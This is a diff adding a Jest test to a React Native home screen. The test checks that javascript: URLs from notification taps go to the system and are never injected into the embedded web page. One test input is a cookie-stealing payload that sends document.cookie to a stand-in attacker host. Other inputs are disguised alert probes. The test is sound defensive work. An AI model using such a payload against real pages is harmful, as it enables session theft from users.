@@ -256,6 +256,21 @@ describe('HomeScreen', () => {
       ]);
     });
 
+    // Setting the location to a javascript: address runs it in the site's page
+    // without any navigation, so the load decision would never see it.
+    it.each([
+      ['a later tap', 'javascript:fetch("https://evil.test/?" + document.cookie)', false],
+      ['a later tap, disguised', ' JavaScript:alert(1)', false],
+      ['the launching tap', 'javascript:alert(1)', true],
+    ])('hands a javascript: target of %s to the system instead of running it in the page', async (_, url, launched) => {
+      if (launched) mockPush.launchNotificationTap.mockResolvedValue({ url });
+      await openHome();
+      if (!launched) act(() => tapListener!({ url }));
+      await act(async () => undefined);
+      expect(mockWebView.injectJavaScript).not.toHaveBeenCalled();
+      expect(Linking.openURL).toHaveBeenCalledWith(url);
+    });
+
     it('removes the tap and back listeners when the screen goes away', async () => {
       const { unmount } = await openHome();
       expect(backListeners.length).toBeGreaterThan(0);
